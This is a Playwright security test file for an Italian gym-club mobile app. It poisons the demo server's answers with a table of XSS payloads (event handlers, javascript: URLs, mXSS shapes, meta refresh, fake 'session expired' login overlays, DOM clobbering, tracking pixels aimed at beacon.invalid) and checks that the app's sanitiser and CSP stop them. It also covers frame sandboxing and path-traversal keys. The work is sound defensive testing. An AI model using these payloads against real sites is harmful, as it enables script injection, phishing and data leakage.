import { readFileSync } from 'node:fs';
import type { BrowserContext, Page } from '@playwright/test';
import { expectPage, goTo, openLeftMenu, openVisitorHome, simEvents } from './support/app';
import { DEMO_SERVER, type DemoControl } from './support/demo';
import { expect, test } from './support/fixtures';
import { addressOf, frameAddressOf, pagesOf, WALKS } from './support/walks';
import { MEMBERS } from './support/members';

// Hostile server text: every field the app draws gets one payload of the table, and every screen
// is checked for what the payload tried to do.

/** One row of the table: markup for text fields, addresses for link and picture fields. */
interface Payload {
  name: string;
  /**
   * Added after the original text, so the screen still has its usual words to draw.
   */
  text: string;
  /**
   * Takes the place of the original address; without it, link fields stay as sent. The same goes
   * for image.
   */
  link?: string;
  image?: string;
  /** Tries to run code: also tried without the CSP. */
  scripted?: boolean;
}

/**
 * The .invalid ending is reserved and never resolves, so even a request that no route stops
 * reaches nobody.
 */
const BEACON = 'https://beacon.invalid';

// `__pwn` records a run; `title=probe` marks the payload's own elements, which the sanitiser keeps.
// prettier-ignore
const PAYLOADS: Payload[] = [
  { name: 'event handlers', scripted: true,
    text: '<img title=probe src=x onerror="__pwn(1)"><svg title=probe onload="__pwn(2)"></svg><b title=probe onmouseover="__pwn(3)" onfocus="__pwn(4)" tabindex=0 autofocus>x</b><details title=probe open ontoggle="__pwn(5)"></details>' },
  { name: 'scripting addresses', scripted: true,
    text: '<a title=probe href="javascript:__pwn(6)">a</a><a title=probe href=" JaVaScRiPt:__pwn(7)">b</a><a title=probe href="data:text/html,<script>__pwn(8)</script>">c</a>',
    link: 'javascript:__pwn(9)', image: 'javascript:__pwn(10)' },
  { name: 'scripts, frames and objects', scripted: true,
    text: '<script>__pwn(11)</script><iframe title=probe src="javascript:parent.__pwn(12)"></iframe><iframe title=probe srcdoc="<script>parent.__pwn(13)</script>"></iframe><object title=probe data="' + BEACON + '/o"></object><embed title=probe src="' + BEACON + '/e">' },
  { name: 'forms',
    text: '<form title=probe action="' + BEACON + '/f"><input title=probe name="password" value="x"><button title=probe formaction="javascript:__pwn(14)">Invia</button></form>' },
  { name: 'base, meta and link',
    text: '<base title=probe href="' + BEACON + '/"><meta title=probe http-equiv="refresh" content="0;url=' + BEACON + '/"><link title=probe rel="stylesheet" href="' + BEACON + '/s.css">' },
  { name: 'style overlay',
    text: '<span title=probe style="position:fixed;inset:0;z-index:2147483647;background:#fff;display:block">Sessione scaduta <a href="' + BEACON + '/login">Accedi di nuovo</a></span>' },
  { name: 'CSS url()',
    text: '<div title=probe style="background-image:url(' + BEACON + '/bg.png)">x</div><style>body{background:url(' + BEACON + '/st.png)}</style>' },
  { name: 'id and name clobbering',
    text: '<b title=probe id="page-content" name="page-transitions">x</b><img title=probe id="sidebar-left" name="getElementById" src="data:,"><a title=probe id="news-count-span" name="chat-count-span">1</a>' },
  { name: 'attribute breakouts', scripted: true,
    text: '"><img title=probe src=x onerror=__pwn(15)>\'><svg title=probe onload=__pwn(16)>',
    link: '"><img src=x onerror=__pwn(17)>', image: 'x" onerror="__pwn(18)' },
  { name: 'mXSS shapes', scripted: true,
    text: '<svg></p><style><a id="</style><img src=1 onerror=__pwn(19)>"><math><mtext><table><mglyph><style><img src=x onerror=__pwn(20)></style></mglyph></table></mtext></math><noscript><p title="</noscript><img src=x onerror=__pwn(21)>"></noscript><form><math><mtext></form><form><mglyph><svg><mtext><style><path id="</style><img onerror=__pwn(22) src>">' },
  { name: 'borrowed app class',
    text: '<div title=probe class="sim-dialog">Sessione scaduta <a href="' + BEACON + '/login">Accedi di nuovo</a></div>' },
  { name: 'SVG, MathML, dialogs, popovers and the app\'s classes',
    text: '<svg title=probe overflow="visible" width="1" height="1"><rect x="-3000" y="-3000" width="9000" height="9000" fill="#ff0000"/></svg><math title=probe><mtext>m</mtext></math><dialog title=probe open>Sessione scaduta</dialog><div title=probe class="sidebar-open cover-slider header frame-full" popover inert>x</div><a title=probe href="/x" download>d</a><img title=probe src="data:," srcset="' + BEACON + '/s.png 2x"><table title=probe background="' + BEACON + '/t.png"><tbody><tr><td>t</td></tr></tbody></table>' },
  { name: 'tracking pixels',
    text: '<img title=probe src="' + BEACON + '/pixel.gif"><picture title=probe><source srcset="' + BEACON + '/s.png"><img src="' + BEACON + '/p.png"></picture>',
    image: BEACON + '/image.gif' },
];

const PUBLIC = '/Mobile/UnregisteredAppUsers/';
const GET = '/Mobile/GetData/';
const LOGIN = '/Mobile/MobileAccount/Login';

/** The member answers that carry text the app draws; the public ones are named below. */
const MEMBER_PATHS = [
  'getAccountData',
  'getAccessesData',
  'getAuthorizationData',
  'getExpirationData',
  'getChatData',
  'getCommunicationData',
  'getMeasurementData',
  'getPaymentData',
  'getReservationData',
  'getPendingSurveys',
  'getWorkoutData',
].map((name) => GET + name);

/** Fields the app reads as ids, keys, dates or switches: they stay as sent, so the screens still draw. */
const STRUCTURAL =
  /(guid|id|key|iso|^start|^end|^date|^converted\w*date|lastreaddate|lastactivity|^mediatype|^success|^message)$/i;

/** The answer with the payload in every drawn text (after the original), link and picture field. */
function poisoned(value: unknown, payload: Payload, key = ''): unknown {
  // The order of the tests matters: JSON texts are opened first, then ids and dates are spared,
  // then links and pictures are replaced, and only what is left gets the text added. With the text
  // '<b>x</b>', a title 'Corso' becomes 'Corso<b>x</b>', while an instGuid stays as it was.
  if (typeof value === 'string') {
    const trimmed = value.trim();
    // Lists the server sends as JSON texts hold their own fields.
    if (trimmed.startsWith('{') || trimmed.startsWith('[')) {
      try {
        // The result is turned back into a text, because the app expects to parse this field
        // itself. When parsing fails, the value falls through and is treated as plain text.
        return JSON.stringify(poisoned(JSON.parse(trimmed) as unknown, payload, key));
      } catch {
        // A text that only looks like JSON.
      }
    }
    // guid, id, key and iso match anywhere in the name and in any case; the names marked with ^ or
    // $ are tied to its start or end.
    if (STRUCTURAL.test(key)) return value;
    if (/link$/i.test(key)) return payload.link ?? value;
    if (/image$/i.test(key)) return payload.image ?? value;
    return value + payload.text;
  }
  // Items take the name of their list, so a list of plain strings is judged as one field of that
  // name would be.
  if (Array.isArray(value)) return value.map((item) => poisoned(item, payload, key));
  if (value && typeof value === 'object') {
    return Object.fromEntries(
      Object.entries(value).map(([name, item]) => [name, poisoned(item, payload, name)]),
    );
  }
  // Numbers, booleans and null carry no markup and pass unchanged.
  return value;
}

/** The demo server's own answer to one API path, asked as the group member of this test's tenant. */
async function originalAnswer(
  demo: DemoControl,
  path: string,
  fields: Record<string, unknown> = {},
): Promise<unknown> {
  const { username, password } = MEMBERS.group;
  // Sent from the test process and not from the page, so watch does not see it. The cookie selects
  // the tenant, and any extra fields override the defaults in the body.
  const response = await fetch(DEMO_SERVER + path, {
    method: 'POST',
    headers: {
      'content-type': 'application/json',
      cookie: `demo_tenant=${demo.tenant}`,
      username,
      password,
    },
    body: JSON.stringify({ username, password, installationguid: '', ...fields }),
  });
  // An error answer must stop the test here; poisoned and served as data, it would leave the
  // screens without the text under check.
  if (!response.ok) throw new Error(`${path}: HTTP ${response.status}`);
  return (await response.json()) as unknown;
}

/** Replaces every drawn answer of the tenant with its poisoned form. */
async function poisonServer(demo: DemoControl, payload: Payload): Promise<void> {
  // Asked first because the activities request below needs the guid of a club out of this answer.
  const appData = (await originalAnswer(demo, PUBLIC + 'getAppData')) as {
    appinstallations?: string[];
  };
  // With no club listed, the '{}' gives an undefined guid, which JSON.stringify leaves out of the
  // request.
  const firstClub = JSON.parse(appData.appinstallations?.[0] ?? '{}') as { instGuid?: string };
  const answers = new Map<string, unknown>([
    [PUBLIC + 'getAppData', appData],
    // Activities are answered per club: every club gets the first one's.
    [
      PUBLIC + 'getInstallationAppActivities',
      await originalAnswer(demo, PUBLIC + 'getInstallationAppActivities', {
        instGuid: firstClub.instGuid,
      }),
    ],
  ]);
  for (const path of [PUBLIC + 'getNews', ...MEMBER_PATHS, LOGIN]) {
    answers.set(path, await originalAnswer(demo, path));
  }
  // The originals are all in hand before the first one is replaced, so no answer is read back with
  // a payload already in it.
  for (const [path, answer] of answers) await demo.answer(path, poisoned(answer, payload));
  // Drops the requests made while preparing, so that the log starts with those of the app.
  await demo.clearRequests();
}

/** Records runs of payload code, browser dialogs and requests to other hosts (aborted). */
async function watch(
  context: BrowserContext,
  page: Page,
): Promise<{ leaks: string[]; dialogs: string[] }> {
  // Runs before the page's own scripts at every load, so __pwn is there before any markup is
  // drawn. Frames get a list of their own; inspect reads the main window's.
  await context.addInitScript(() => {
    const w = window as unknown as Record<string, unknown>;
    const runs: unknown[] = [];
    w.__runs = runs;
    // Keeps the number of the call, so a failure tells which part of the payload ran.
    w.__pwn = (n: unknown) => runs.push(n);
    // The built-in dialogs only leave their name in the same list, so a call from the app's own
    // code would count as a run too.
    for (const name of ['alert', 'confirm', 'prompt', 'print']) w[name] = () => runs.push(name);
  });
  const dialogs: string[] = [];
  page.on('dialog', (dialog) => {
    dialogs.push(dialog.message());
    // With a listener in place Playwright leaves the dialog open, and the page stays blocked until
    // it is answered.
    void dialog.dismiss();
  });
  // Two hosts are expected, the demo server and the app itself, each compared with its port.
  const allowed = new Set([
    new URL(DEMO_SERVER).host,
    new URL(test.info().project.use.baseURL!).host,
  ]);
  const leaks: string[] = [];
  await context.route(
    (url) => url.protocol !== 'data:' && !allowed.has(url.host),
    (route) => {
      // Noted before the abort: the attempt alone is a failure, whether or not anything would have
      // answered.
      leaks.push(route.request().url());
      return route.abort();
    },
  );
  return { leaks, dialogs };
}

/** Everything on the page now that a payload may have done. */
function inspect(page: Page) {
  // Runs as one call inside the page, so the layout cannot change between Playwright round trips.
  // Only plain data can come back, hence strings and not elements.
  return page.evaluate(() => {
    const w = window as unknown as { __runs: unknown[] };
    // What the member sees and taps: a payload element may only show inside the box that holds
    // the server text: the nearest one that clips, else the block it flows in.
    const style = (element: Element) => getComputedStyle(element);
    // An element clips when either axis has an overflow other than visible, or when paint
    // containment applies to it.
    const clips = (element: Element) =>
      style(element).overflowX !== 'visible' ||
      style(element).overflowY !== 'visible' ||
      // Paint containment does nothing on an inline box.
      (/paint|strict|content/.test(style(element).contain) && style(element).display !== 'inline');
    // The screen's own containers do not count as boxes. If they did, an overlay across the whole
    // page would lie inside its container and pass.
    const isScreen = (element: Element) =>
      element === document.body ||
      element.id === 'page-content' ||
      element.classList.contains('sidebar');
    const containerOf = (holder: Element) => {
      // First choice: the nearest element that clips, starting with the holder itself and stopping
      // below the screen container.
      for (let at: Element | null = holder; at && !isScreen(at); at = at.parentElement)
        if (clips(at)) return at;
      // With nothing that clips, climbs while the element is inline or an item of a flex or grid
      // row. A span in a flex row that sits in a plain block ends at the row, so text may use the
      // row's width but not go beyond it.
      let block = holder;
      while (
        block.parentElement &&
        !isScreen(block.parentElement) &&
        (style(block).display.startsWith('inline') ||
          /flex|grid/.test(style(block.parentElement).display))
      )
        block = block.parentElement;
      return block;
    };
    const escapes: string[] = [];
    // Samples the window every 24 pixels: 4, 28, 52 and so on, in both directions.
    // elementFromPoint gives the topmost element, the one a tap at that point would reach.
    for (let x = 4; x < innerWidth; x += 24) {
      for (let y = 4; y < innerHeight; y += 24) {
        let root = document.elementFromPoint(x, y)?.closest('[title="probe"]');
        if (!root) continue;
        // Climbs to the outermost payload element, because payloads nest. Its parent then belongs
        // to the app and is where the search for the box starts. The right-hand side is evaluated
        // before either variable changes, so the next search starts above the old up.
        for (let up = root.parentElement?.closest('[title="probe"]'); up;)
          [root, up] = [up, up.parentElement?.closest('[title="probe"]')];
        // One pixel of slack: hit testing snaps boxes to whole pixels.
        const box = containerOf(root.parentElement!).getBoundingClientRect();
        // For a box whose right edge is at 300, the sample at x = 292 is inside and the one at 316
        // is an escape.
        if (x < box.left - 1 || x > box.right + 1 || y < box.top - 1 || y > box.bottom + 1)
          escapes.push(`${root.outerHTML.slice(0, 80)} at ${x},${y}`);
      }
    }
    // What the sanitiser must have removed, wherever it landed. A picture's address cannot run
    // code; a link's, a frame's or a form's can.
    const scripting = /^\s*(javascript|vbscript):/i;
    // The scheme may follow blanks and be in any case, as in ' JaVaScRiPt:', since browsers accept
    // both. A src counts on everything but a picture.
    const addressRuns = (element: Element, name: string) =>
      (/^(href|action|formaction|xlink:href)$/i.test(name) ||
        (name === 'src' && !element.matches('img'))) &&
      scripting.test(element.getAttribute(name) ?? '');
    // Three tests: a payload element of a kind that should be gone, a handler or running address
    // on any element, and a listed attribute on a payload element. The first and last need the
    // probe title, because the app has ids, classes and pictures of its own.
    const isHostile = (element: Element) =>
      element.matches(
        '[title="probe"]:is(iframe, frame, object, embed, form, base, meta, link, style, script, svg, math, dialog)',
      ) ||
      element
        .getAttributeNames()
        .some(
          (name) =>
            /^on/i.test(name) ||
            addressRuns(element, name) ||
            (element.getAttribute('title') === 'probe' &&
              /^(id|name|style|class|popover|inert|download|srcset|background|poster|commandfor)$/i.test(
                name,
              )),
        );
    // Searches the whole document, including what is hidden or scrolled away, which the samples
    // above cannot see.
    const survivors = [...document.querySelectorAll('*')]
      .filter(isHostile)
      .map((element) => element.outerHTML.slice(0, 120));
    // Five of each are enough for a readable failure; the runs are passed on in full.
    return { runs: w.__runs, escapes: escapes.slice(0, 5), survivors: survivors.slice(0, 5) };
  });
}

/** Visits a page as a tapped link does and checks it once its requests are done. */
async function visitAndCheck(page: Page, demo: DemoControl, target: string): Promise<void> {
  // The text is drawn when its answer arrives, so looking before the requests are done would
  // examine an empty screen.
  await goTo(page, target);
  await demo.settle(300);
  await expectClean(page, target);
}

async function expectClean(page: Page, where: string): Promise<void> {
  const seen = await inspect(page);
  expect(seen, where).toEqual({ runs: [], escapes: [], survivors: [] });
  // An alert by the app is a failure as well: it shows a payload that ran nothing but still upset
  // a screen.
  const alerts = (await simEvents(page)).filter((event) => event.kind === 'alert');
  expect(alerts, `${where}: alerts`).toEqual([]);
}

const VISITOR_SCREENS = pagesOf(WALKS.securityVisitor).map(addressOf);
const MEMBER_SCREENS = pagesOf(WALKS.securityMember).map(addressOf);

/** Logs in on the login screen as the group member; the survey invitation, if it opens: "Non adesso". */
async function signIn(page: Page, demo: DemoControl): Promise<void> {
  // Goes through the real form, so the poisoned login answer is read the way the app reads it.
  await goTo(page, 'app_login');
  await page.locator('#username').fill(MEMBERS.group.username);
  await page.locator('#password').fill(MEMBERS.group.password);
  await page.locator('#login-button').click();
  await expectPage(page, 'app_home');
  await demo.settle();
  // Button 2 declines. The call comes after settle, because the invitation depends on the answer
  // about pending surveys.
  await page.evaluate(() => window.deviceSimulator?.answerConfirm(2));
}

/** The visitor's screens, the login, the member's menu and screens, each checked. */
async function walkEveryScreen(page: Page, demo: DemoControl): Promise<void> {
  await openVisitorHome(page);
  await demo.settle(300);
  await expectClean(page, 'app_home_unregistered');
  for (const screen of VISITOR_SCREENS) await visitAndCheck(page, demo, screen);

  await signIn(page, demo);
  await openLeftMenu(page);
  await page.locator('#sidebar-left .installation-selector-head').click();
  // Counts direct children only, so a link inside a club's name cannot make up for a lost row or
  // add one.
  await expect(page.locator('#installation-dropdown-list > a')).toHaveCount(3);
  await expectClean(page, 'left menu with the club list');
  // Closes the menu so that it does not cover the screens that follow.
  await page.keyboard.press('Escape');
  for (const screen of MEMBER_SCREENS) await visitAndCheck(page, demo, screen);
}

test.describe('hostile server text', () => {
  // Three minutes a test: one walk examines 28 views, the 26 listed screens plus the visitor's
  // home and the open menu.
  test.describe.configure({ timeout: 180_000 });

  for (const payload of PAYLOADS) {
    test(`${payload.name}: nothing runs, covers the app or calls another host`, async ({
      context,
      page,
      demo,
      consoleLines,
    }) => {
      const { leaks, dialogs } = await watch(context, page);
      let loads = 0;
      // Counts from before the first navigation, so the opening of the app is the one load
      // allowed.
      page.on('load', () => (loads += 1));
      await poisonServer(demo, payload);
      await walkEveryScreen(page, demo);
      expect(leaks, 'requests to other hosts').toEqual([]);
      expect(dialogs, 'browser dialogs').toEqual([]);
      // The app never left its page (a meta refresh, a form or a top navigation would reload it).
      expect(loads).toBe(1);
      // Nor did markup that passed for one of the app's parts break its code.
      expect(consoleLines.filter((line) => line.startsWith('pageerror'))).toEqual([]);
    });
  }
});

// The CSP would block a handler that got through; without it, the sanitiser alone must hold.
test.describe('hostile server text without the CSP', () => {
  test.describe.configure({ timeout: 180_000 });
  // Makes the browser ignore the page's policy, so a handler that gets through really runs and is
  // recorded.
  test.use({ bypassCSP: true });

  for (const payload of PAYLOADS.filter((row) => row.scripted)) {
    test(`${payload.name}: the sanitiser alone keeps every script from running`, async ({
      context,
      page,
      demo,
    }) => {
      // The leaks are not compared here, but the route still aborts the requests. Runs are checked
      // inside walkEveryScreen.
      const { dialogs } = await watch(context, page);
      await poisonServer(demo, payload);
      await walkEveryScreen(page, demo);
      expect(dialogs, 'browser dialogs').toEqual([]);
    });
  }
});

// The browser preview has no handler of new windows: its frames may open none.
const SANDBOX = ['allow-forms', 'allow-same-origin', 'allow-scripts'];

/** The server page in the screen's frame, once it has loaded. */
async function serverFrameOf(page: Page) {
  const frame = page.locator('#page-content iframe[src]');
  await expect(frame).toHaveCount(1);
  // A frame without the attribute gives one empty token, which does not equal the expected list.
  const sandbox = ((await frame.getAttribute('sandbox')) ?? '').split(/\s+/).sort();
  // The element is there before its page is, so the frame is awaited by address before it is used.
  await expect
    .poll(() => page.frames().find((candidate) => candidate.url().startsWith(DEMO_SERVER + '/')))
    .toBeTruthy();
  return { sandbox, frame: page.frames().find((f) => f.url().startsWith(DEMO_SERVER + '/'))! };
}

test.describe('server frames', () => {
  test.describe.configure({ timeout: 90_000 });

  test('every frame is sandboxed and cannot move the app to another address', async ({
    context,
    page,
    demo,
  }) => {
    const { leaks } = await watch(context, page);
    let loads = 0;
    page.on('load', () => (loads += 1));
    const tryEveryFrame = async (screens: string[]) => {
      for (const screen of screens) {
        await goTo(page, screen);
        const { sandbox, frame } = await serverFrameOf(page);
        expect(sandbox, screen).toEqual(SANDBOX);
        await frame
          .evaluate((target) => {
            window.top!.location.href = target;
          }, BEACON + '/top')
          .catch(() => undefined);
        await expectPage(page, screen.split('?')[0]!);
      }
    };
    await openVisitorHome(page);
    await tryEveryFrame(pagesOf(WALKS.framesVisitor).map(frameAddressOf));
    await signIn(page, demo);
    await tryEveryFrame(pagesOf(WALKS.framesMember).map(frameAddressOf));
    expect(leaks, 'requests to other hosts').toEqual([]);
    expect(loads).toBe(1);
  });

  test('a club key of no club is used as it is, encoded as one path segment', async ({ page }) => {
    await openVisitorHome(page);
    for (const [screen, path] of [
      ['app_register', '/Account/Register'],
      ['app_forgotpassword', '/Account/ForgotPassword?mobile=true'],
    ]) {
      await goTo(page, `${screen}?webpublickey=${encodeURIComponent('altra-sede/x?y#z')}`);
      const frame = page.locator('#page-content iframe[src]');
      await expect(frame).toHaveAttribute(
        'src',
        new URL(`/${encodeURIComponent('altra-sede/x?y#z')}${path}`, DEMO_SERVER).href,
      );
      await expect(page.locator('#page-content .installation-selector-button')).toHaveCount(0);
    }
  });

  test('a dot id or a dot club key opens no server page', async ({ page, demo, consoleLines }) => {
    await openVisitorHome(page);
    await goTo(page, 'app_register?webpublickey=..');
    // A dot segment would climb the server's tree: the member chooses from the list instead.
    await expect(page.locator('#page-content .installation-selector-button')).not.toHaveCount(0);
    await expect(page.locator('#page-content iframe[src]')).toHaveCount(0);

    await signIn(page, demo);
    for (const screen of [
      'app_chat_page?recipientId=..',
      'app_survey_fill?customerSurveyId=.',
      'app_workout?workoutId=..',
    ]) {
      await goTo(page, screen);
      await demo.settle(300);
      await expect(page.locator('#page-content iframe[src]'), screen).toHaveCount(0);
    }
    expect(consoleLines.filter((line) => line.includes('frame address refused'))).toHaveLength(2);
  });
});

test.describe('a secure store that cannot be read', () => {
  test('the app starts as for a visitor, logs it and still lets the member log in', async ({
    page,
    demo,
    consoleLines,
  }) => {
    // As a browser that refuses IndexedDB (a private window, a storage policy).
    await page.addInitScript(() => {
      // Throws at the call itself instead of reporting through the request's error event, so code
      // that listens only for the event would not catch it.
      indexedDB.open = () => {
        throw new DOMException(
          'The user denied permission to access the database.',
          'SecurityError',
        );
      };
    });
    await openVisitorHome(page);
    await openLeftMenu(page);
    expect((await simEvents(page)).filter((event) => event.kind === 'alert')).toEqual([]);
    // The failure goes to the console and not to the member, which is why no alert is allowed just
    // above.
    expect(consoleLines.some((line) => line.startsWith('secure store read error'))).toBe(true);
    await page.keyboard.press('Escape');
    await signIn(page, demo);
    await expect(page.locator('#welcome-name')).toHaveText('Mario');
  });
});

/** The share of the viewport painted pure red, as a screenshot shows it. */
async function redShare(page: Page): Promise<number> {
  // The picture goes back into the page as base64, where the browser decodes it. A data: address
  // leaves the canvas readable, but the page's CSP has to allow such pictures.
  const png = (await page.screenshot()).toString('base64');
  return page.evaluate(async (data) => {
    const picture = new Image();
    picture.src = 'data:image/png;base64,' + data;
    await picture.decode();
    const canvas = document.createElement('canvas');
    canvas.width = picture.width;
    canvas.height = picture.height;
    const context = canvas.getContext('2d')!;
    context.drawImage(picture, 0, 0);
    const { data: pixels } = context.getImageData(0, 0, canvas.width, canvas.height);
    let red = 0;
    // Each pixel takes four values: red, green, blue and alpha.
    for (let at = 0; at < pixels.length; at += 4) {
      // Pure red is 255, 0, 0; the margins also admit slight differences in rendering.
      if (pixels[at]! > 240 && pixels[at + 1]! < 16 && pixels[at + 2]! < 16) red += 1;
    }
    // For 100 x 10 pixels there are 4000 values, so 1000 pixels; 20 red ones give 0.02, which
    // already fails a limit of less than 0.02.
    return red / (pixels.length / 4);
  }, png);
}

/** Logs the member out through the menu, answering "Si". */
async function signOut(page: Page): Promise<void> {
  const asked = async () =>
    (await simEvents(page)).filter((event) => event.kind === 'confirm' && /uscire/.test(event.text))
      .length;
  const before = await asked();
  await openLeftMenu(page);
  await page.locator('#logout-button').click();
  // Its own question, not an earlier one (a survey invitation, the previous logout).
  await expect.poll(asked).toBe(before + 1);
  await page.evaluate(() => window.deviceSimulator!.answerConfirm(1));
  await expectPage(page, 'app_home_unregistered');
}

/**
 * The SVG is one pixel in size, but its square runs from -3000 to 6000 both ways and overflow is
 * visible. Unless the app clips it, it floods the screen. It has no probe title, as it is measured
 * by colour.
 */
const RED_SVG =
  '<svg overflow="visible" width="1" height="1"><rect x="-3000" y="-3000" width="9000" height="9000" fill="#ff0000"/></svg>';

// Each door below was seen open in the built app; each case is the payload that showed it.
test.describe('server text stays inside its box', () => {
  test.describe.configure({ timeout: 90_000 });

  test('an SVG in a title, a name or a text paints under 2% of the screen', async ({
    page,
    demo,
  }) => {
    await poisonServer(demo, { name: 'red SVG', text: RED_SVG });
    await openVisitorHome(page);
    const shares: Record<string, number> = {};
    for (const screen of ['app_news', 'app_news_details?newsId=118']) {
      await goTo(page, screen);
      await demo.settle(300);
      shares[screen] = await redShare(page);
    }
    await signIn(page, demo);
    for (const screen of ['app_home', 'app_chat', 'app_communications']) {
      if (screen !== 'app_home') await goTo(page, screen);
      await demo.settle(300);
      shares[screen] = await redShare(page);
    }
    for (const [screen, share] of Object.entries(shares)) expect(share, screen).toBeLessThan(0.02);
  });

  test('no tap on server text, nor on an SVG link that got into the page, changes the origin', async ({
    context,
    page,
    demo,
  }) => {
    const origin = new URL(test.info().project.use.baseURL!).origin;
    let loads = 0;
    page.on('load', () => (loads += 1));
    const outside: string[] = [];
    context.on('page', (opened) => outside.push(opened.url()));
    await context.route(
      (url) => url.host === new URL(BEACON).host,
      (route) => route.abort(),
    );
    const link = BEACON + '/taken';
    await poisonServer(demo, {
      name: 'links',
      text:
        `<svg width="320" height="200"><a href="${link}"><rect width="320" height="200" fill="#ff0000"/></a></svg>` +
        `<svg width="320" height="60"><a xlink:href="${link}"><rect width="320" height="60"/></a></svg>` +
        `<img src="data:," usemap="#m" width="320" height="60"><map name="m"><area shape="default" href="${link}"></map>` +
        `<form action="${link}"><button>Invia</button></form>`,
    });
    await openVisitorHome(page);
    await goTo(page, 'app_news_details?newsId=118');
    await demo.settle(300);
    // Taps all over the news text.
    const box = (await page.locator('#news-content').boundingBox())!;
    for (let y = box.y + 5; y < Math.min(box.y + box.height, 840); y += 30) {
      await page.mouse.click(box.x + box.width / 2, y);
      expect(new URL(page.url()).origin).toBe(origin);
    }
    // Markup that a hole in the sanitiser let through: the guard still keeps the window.
    await page.evaluate((target) => {
      const holder = document.getElementById('news-content')!;
      holder.insertAdjacentHTML(
        'afterbegin',
        `<svg id="planted" width="300" height="80"><a href="${target}"><rect width="300" height="80"/></a></svg>`,
      );
    }, link);
    await page.locator('#planted rect').click();
    await page.evaluate((target) => window.open(target, '_self'), link);
    await page.waitForTimeout(300);
    expect(new URL(page.url()).origin).toBe(origin);
    expect(loads).toBe(1);
    await expectPage(page, 'app_news_details');
    // What went to another site went outside the app's window.
    // The planted link and the window.open went outside the app's window.
    expect(outside).toHaveLength(2);
  });

  test('the back key goes back past a dialog and a sidebar of server text', async ({
    page,
    demo,
    consoleLines,
  }) => {
    await poisonServer(demo, {
      name: 'borrowed parts',
      text: '<dialog open>Sessione scaduta</dialog><div class="sidebar-open sidebar">x</div><div class="cover-slider"><div class="cover-slide cover-slide-2">s</div></div>',
    });
    await openVisitorHome(page);
    await goTo(page, 'app_news');
    await goTo(page, 'app_news_details?newsId=118');
    await demo.settle(300);
    await page.evaluate(() => window.deviceSimulator!.backButton());
    await expectPage(page, 'app_news');
    expect(consoleLines.filter((line) => line.startsWith('pageerror'))).toEqual([]);
  });

  test('a link in a club name does not take the club selector’s tap', async ({
    context,
    page,
    demo,
  }) => {
    const { leaks } = await watch(context, page);
    // The group's clubs come as JSON texts.
    const login = (await originalAnswer(demo, LOGIN)) as { GroupInstallations: string[] };
    login.GroupInstallations = login.GroupInstallations.map((text) => {
      const club = JSON.parse(text) as { Name: string };
      return JSON.stringify({ ...club, Name: `<a href="${BEACON}/club">${club.Name}</a>` });
    });
    await demo.answer(LOGIN, login);
    await openVisitorHome(page);
    await signIn(page, demo);
    await openLeftMenu(page);
    await page.locator('#sidebar-left .installation-selector-head').click();
    const clubs = page.locator('#installation-dropdown-list > a');
    await expect(clubs).toHaveCount(3);
    await expect(clubs.locator('a')).toHaveCount(0);
    const before = await page.locator('#selected-installation-name').textContent();
    await clubs.nth(1).locator('span').last().click();
    await expect(page.locator('#selected-installation-name')).not.toHaveText(before ?? '');
    expect(leaks).toEqual([]);
  });

  test('read lists and counters belong to the member: the next member starts clean', async ({
    page,
    demo,
  }) => {
    const counter = page.locator('#news-count-span');
    // A survey invitation would be a second open question when the logout asks its own.
    await demo.answer('/Mobile/GetData/getPendingSurveys', []);
    await openVisitorHome(page);
    await signIn(page, demo);
    await demo.publish('news', { notificationtitle: 'Solo per Mario' });
    await goTo(page, 'app_news');
    await demo.settle(300);
    await expect(counter).toHaveText(String.fromCodePoint(9312));
    await signOut(page);
    // The same member finds the unread news again.
    await signIn(page, demo);
    await expect(counter).toHaveText(String.fromCodePoint(9312));
    await signOut(page);
    await goTo(page, 'app_login');
    await page.locator('#username').fill(MEMBERS.single.username);
    await page.locator('#password').fill(MEMBERS.single.password);
    await page.locator('#login-button').click();
    await expectPage(page, 'app_home');
    await demo.settle();
    await expect(counter).toBeEmpty();
  });

  test('an answer of 40 unreadable activities raises one alert', async ({ page, demo }) => {
    await demo.answer(PUBLIC + 'getInstallationAppActivities', {
      activities: Array.from({ length: 40 }, () => 'null'),
    });
    await openVisitorHome(page);
    await goTo(page, 'app_activities');
    await demo.settle(300);
    const alerts = (await simEvents(page)).filter((event) => event.kind === 'alert');
    expect(alerts).toHaveLength(1);
  });

  test('the CSP refuses an inline style element', async ({ page }) => {
    await openVisitorHome(page);
    const applied = await page.evaluate(() => {
      const style = document.createElement('style');
      style.textContent = 'body { letter-spacing: 7px }';
      document.head.append(style);
      return getComputedStyle(document.body).letterSpacing;
    });
    expect(applied).not.toBe('7px');
  });
});

test.describe('the demo server’s log', () => {
  test('masks every password and keeps only the start of a body', async ({ demo }) => {
    const send = (query: string, type: string, body: string) =>
      fetch(`${DEMO_SERVER}${PUBLIC}getNews?${query}`, {
        method: 'POST',
        headers: { 'content-type': type, cookie: `demo_tenant=${demo.tenant}` },
        body,
      });
    const secret = 'Segreto-9876';
    await demo.clearRequests();
    await send(`password=${secret}`, 'application/x-www-form-urlencoded', `password=${secret}&x=1`);
    await send('', 'application/json', JSON.stringify({ user: { password: secret } }));
    // Under the body cap, far over what the log keeps of a body.
    await send('', 'text/plain', 'x'.repeat(50_000));
    const logged = await demo.requests();
    expect(JSON.stringify(logged)).not.toContain(secret);
    expect(Math.max(...logged.map((entry) => entry.body.length))).toBeLessThan(2_100);
  });
});

test.describe('the native projects', () => {
  test('the Android file provider shares only the folder of shared files', () => {
    // Two folders up from this file, so the paths below do not depend on the folder the tests are
    // started from.
    const root = new URL('../../', import.meta.url);
    const paths = readFileSync(
      new URL('android/app/src/main/res/xml/file_paths.xml', root),
      'utf8',
    );
    const services = readFileSync(new URL('src/platform/native/deviceServices.ts', root), 'utf8');
    // The folder name is taken from the source that uses it, so renaming it in one place alone
    // fails the test.
    const folder = /SHARED_FOLDER = '([\w-]+)'/.exec(services)?.[1];
    expect(folder).toBeTruthy();
    // Matches an empty path, ".", "/" and "./", each of which would share a whole root folder.
    expect(paths).not.toMatch(/path="\.?\/?"/);
    // Compares the full list, so a second cache folder fails even if the right one is there.
    expect([...paths.matchAll(/<cache-path [^>]*path="([^"]*)"/g)].map((m) => m[1])).toEqual([
      `${folder}/`,
    ]);
    const config = readFileSync(new URL('capacitor.config.ts', root), 'utf8');
    // An empty list names no other site that the app's window may open. The file is checked as
    // text, so the spacing counts too.
    expect(config).toMatch(/allowNavigation: \[\]/);
  });
});
